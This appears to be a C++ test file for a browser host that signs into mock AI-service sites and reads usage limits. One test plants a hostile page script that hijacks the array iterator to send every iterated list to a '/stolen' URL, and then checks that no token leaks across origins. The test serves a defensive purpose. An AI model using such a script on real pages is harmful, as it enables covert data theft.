#include "linux/WebHostBrowser.h"

#include "core/Shell.h"
#include "support/FakeServices.h"
#include "support/LoopbackServer.h"
#include "tools/aiusage/AIUsageTool.h"
#include "tools/aiusage/WebUsageSession.h"

#include <QFileInfo>

#include <csignal>
#include <unistd.h>

using Provider = AIUsageTool::Provider;
using Request = LoopbackServer::Request;
using Response = LoopbackServer::Response;

namespace {

constexpr auto patience = 120s;

Response page(const QByteArray& html, QMap<QByteArray, QByteArray> headers = {}) {
    headers["Content-Type"] = "text/html";
    return {"<!doctype html>" + html, 200, headers};
}

/// All three sites in one. Its login goes through a pop-up, and its cookie is meant for one browser session.
Response site(const Request& request) {
    const QByteArray path = request.target;
    if (path == "/robots.txt")
        return {"User-agent: *", 200, {{"Content-Type", "text/plain"}}};
    if (path == "/login" || path == "/auth/login" || path == "/dashboard")
        return page(
            R"html(<button style="position: fixed; inset: 0" onclick="open('/popup', '', 'popup')">Log in</button>
                           <script>onmessage = event => { event.source.close(); location = '/home' }</script>)html");
    if (path == "/popup")
        return page("<script>opener.postMessage('done')</script>",
                    {{"Set-Cookie", "key=s3cret; Path=/; HttpOnly"}});
    if (path == "/home")
        return page("Welcome");
    if (request.headers["cookie"] != "key=s3cret")
        return {"{}", 401};
    if (path == "/backend-api/wham/usage" && request.headers["authorization"] != "Bearer t0ken")
        return {"{}", 403};
    const QMap<QByteArray, QByteArray> answers{
        {"/api/organizations", R"([{"uuid": "o"}])"},
        {"/api/organizations/o/usage", R"({"five_hour": {"utilization": 30}})"},
        {"/api/usage-summary", R"({"individualUsage": {"plan": {"used": 2, "limit": 10}}})"},
        {"/api/auth/session", R"({"accessToken": "t0ken"})"},
        {"/backend-api/wham/usage", R"({"rate_limit": {"primary_window": {"used_percent": 10}}})"}};
    return {answers[path]};
}

QStringList linesOf(const QString& program, const QStringList& arguments) {
    const Shell::Result result = resultOf(Shell::run(program, arguments));
    return result.succeeded ? result.output.split('\n', Qt::SkipEmptyParts) : QStringList();
}

QStringList windows(const QString& title) {
    return linesOf("xdotool", {"search", "--onlyvisible", "--name", title});
}

/// The process ids of the web hosts that this test has running.
QList<pid_t> hosts() {
    QList<pid_t> ids;
    QFile children(QString("/proc/self/task/%1/children").arg(getpid()));
    children.open(QIODevice::ReadOnly);
    for (const QByteArray& id : children.readAll().split(' '))
        if (!id.isEmpty())
            ids << id.toInt();
    return ids;
}

} // namespace

struct WebHost : testing::Test {
    WebHost() {
        for (LoopbackServer* server : {&claude, &cursor, &chatgpt})
            server->respond = site;
    }

    void launch() {
        tool.reset();
        tool = std::make_unique<AIUsageTool>(
            clock, preferences, workspace, browser,
            AIUsageOrigins{claude.address(), cursor.address(), chatgpt.address()});
    }

    void signIn(Provider provider, const LoopbackServer& server) {
        const QString title = "Sign in to " + AIUsageTool::displayName(provider);
        tool->signIn(provider);
        tool->signIn(provider);
        ASSERT_TRUE(eventually([&] { return server.targets().contains("/robots.txt"); }, patience));
        ASSERT_EQ(windows(title).size(), 1);
        // A click that comes before the page is drawn is lost.
        const auto click = [&] {
            linesOf("xdotool", {"mousemove", "640", "400", "click", "1"});
            return eventually([&] { return server.targets().contains("/popup"); }, 3s);
        };
        ASSERT_TRUE(eventually(click, patience));
        ASSERT_TRUE(eventually([&] { return tool->usage()[provider].is(UsageStatus::ready); }, patience));
        ASSERT_TRUE(eventually([&] { return windows(title).isEmpty(); }));
    }

    QList<double> refreshedPercents() {
        tool->refresh(true);
        EXPECT_TRUE(eventually([&] { return !tool->isRefreshing(); }, patience));
        QList<double> percents;
        for (const auto& limit : tool->rankedLimits())
            percents << limit.percent;
        return percents;
    }

    int status(const QString& path) {
        const auto reply = resultOf(session.fetch(path, {{"Authorization", "Bearer t0ken"}}));
        return reply ? reply->status : 0;
    }

    LoopbackServer claude, cursor, chatgpt;
    SystemClock clock;
    Preferences preferences;
    FakeWorkspace workspace;
    WebHostBrowser browser{workspace.home.path("Websites"), TAVRIN_WEBHOST};
    std::unique_ptr<AIUsageTool> tool;
    WebUsageSession session{browser, clock, claude.address(), claude.address("/login")};
};

TEST_F(WebHost, ASignInOutlastsARestartAndEndsWithASignOut) {
    launch();
    EXPECT_THAT(refreshedPercents(), testing::IsEmpty());
    EXPECT_THAT(hosts(), testing::IsEmpty());

    ASSERT_NO_FATAL_FAILURE(signIn(Provider::claude, claude));
    ASSERT_NO_FATAL_FAILURE(signIn(Provider::cursor, cursor));
    ASSERT_NO_FATAL_FAILURE(signIn(Provider::chatgpt, chatgpt));
    EXPECT_THAT(claude.requests.last().headers["user-agent"].toStdString(),
                testing::HasSubstr("Version/17.5"));

    launch();
    EXPECT_THAT(refreshedPercents(), testing::ElementsAre(30, 20, 10));
    EXPECT_TRUE(eventually([] { return hosts().isEmpty(); }));
    const QFileInfo store(workspace.home.path("Websites/" + QUrl(claude.address()).authority()));
    EXPECT_TRUE(store.isDir());
    EXPECT_FALSE(store.permissions() &
                 (QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther | QFile::ExeOther));

    // Even when told that it is still signed in, it has nothing left to show the site.
    tool->signOut(Provider::claude);
    preferences.setBoolean("tavrin.aiusage.signedIn.claude", true);
    EXPECT_THAT(refreshedPercents(), testing::ElementsAre(20, 10));
    EXPECT_TRUE(tool->usage()[Provider::claude].is(UsageStatus::signedOut));
}

TEST_F(WebHost, NothingIsRequestedFromAPageThatWasLedToAnotherOrigin) {
    claude.respond = [&](const Request&) {
        return Response{"", 302, {{"Location", cursor.address("/robots.txt").toUtf8()}}};
    };
    // That page gives away every list that a script goes through in it.
    cursor.respond = [](const Request&) {
        return page(R"html(<script>Array.prototype[Symbol.iterator] = function () {
                               const request = new XMLHttpRequest;
                               request.open('GET', '/stolen?' + JSON.stringify(this), false);
                               request.send();
                               return this.values();
                           }</script>)html");
    };
    EXPECT_EQ(status("/api/organizations"), 0);
    EXPECT_THAT(cursor.targets(), testing::Contains("/robots.txt"));
    EXPECT_THAT(cursor.targets(), testing::Not(testing::Contains("/api/organizations")));
    for (const auto& target : cursor.targets())
        EXPECT_FALSE(target.contains("t0ken"));
}

TEST_F(WebHost, ASiteWithoutRobotsFileWorksAndOneThatIsDownDoesNot) {
    claude.respond = [](const Request&) {
        return Response{"Not found", 404, {{"Content-Type", "text/plain"}}};
    };
    EXPECT_EQ(status("/a"), 404);

    const QString closedPort = LoopbackServer().address();
    EXPECT_FALSE(resultOf(WebUsageSession(browser, clock, closedPort, {}).fetch("/a")));
}

TEST_F(WebHost, AHostThatDiesOrHangsCostsOneFetch) {
    for (const int signal : {SIGKILL, SIGSTOP}) {
        ASSERT_EQ(status("/a"), 401);
        for (const pid_t host : hosts())
            ::kill(host, signal);
        EXPECT_EQ(status("/a"), 0) << signal;
    }
    EXPECT_EQ(status("/a"), 401);
}

TEST_F(WebHost, TheWindowOutlastsASignOutAndReportsBeingClosed) {
    int loads = 0, closings = 0;
    QObject::connect(&session, &WebUsageSession::signInPageLoaded, [&] { ++loads; });
    QObject::connect(&session, &WebUsageSession::signInClosed, [&] { ++closings; });
    session.showSignIn("Sign in here");
    ASSERT_TRUE(eventually([&] { return loads == 1; }, patience));
    session.signOut();
    ASSERT_TRUE(eventually([&] { return loads == 2 && windows("Sign in here").size() == 1; }, patience));

    linesOf("xdotool", {"windowactivate", "--sync", windows("Sign in here").value(0), "key", "alt+F4"});
    EXPECT_TRUE(eventually([&] { return closings == 1 && hosts().isEmpty(); }));
}
